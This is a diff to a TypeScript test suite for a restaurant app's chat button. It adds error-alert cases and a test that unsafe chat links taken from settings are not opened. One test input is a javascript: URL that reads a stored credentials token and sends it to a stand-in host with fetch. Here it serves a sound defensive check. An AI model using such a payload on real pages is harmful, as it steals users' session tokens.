@@ -1,3 +1,4 @@
+import { error502 } from '../core/service/request';
 import type { CurrentOrder } from '../core/state/types';
 import { createTestApp, flush } from '../testing/createTestApp';
 import { attachFakeNavigator } from '../testing/fakeNavigator';
@@ -223,7 +224,8 @@ describe('chat button', () => {
   it.each([
     ['its message is shown', { message: 'Официант скоро подойдёт' }, ['Официант скоро подойдёт']],
     ['no message shows nothing', {}, []],
-    ['a failed call shows nothing', { drop: true }, []],
+    ['a failed call says so', { drop: true }, [error502]],
+    ['a reply of the wrong shape says so', { message: { text: 'x' } }, [error502]],
   ])('"Да" calls the waiter with the whole check: %s', async (_, reply, alerts) => {
     const { model, backend, platform, analytics } = setup();
     backend.on('checkNeedHelp', atTable).on('needHelp', reply);
@@ -289,6 +291,18 @@ describe('chat button', () => {
     await app.model.chatTap(true);
     expect(app.routes).toEqual(routes);
     expect(app.platform.openUrl.opened).toEqual(opened);
+  });
+
+  it.each([
+    'javascript:fetch("//x?"+localStorage.getItem("credentials:token"))',
+    'tg://x',
+    'data:,x',
+  ])('a chat link %s from the Settings document is not opened', async (chat) => {
+    const app = setup({ coupon: '' });
+    app.ctx.state.settings = { chat };
+    app.backend.on('checkNeedHelp', {});
+    await app.model.chatTap(true);
+    expect(app.platform.openUrl.opened).toEqual([]);
   });
 
   it('a failed check shows nothing and frees the flag', async () => {
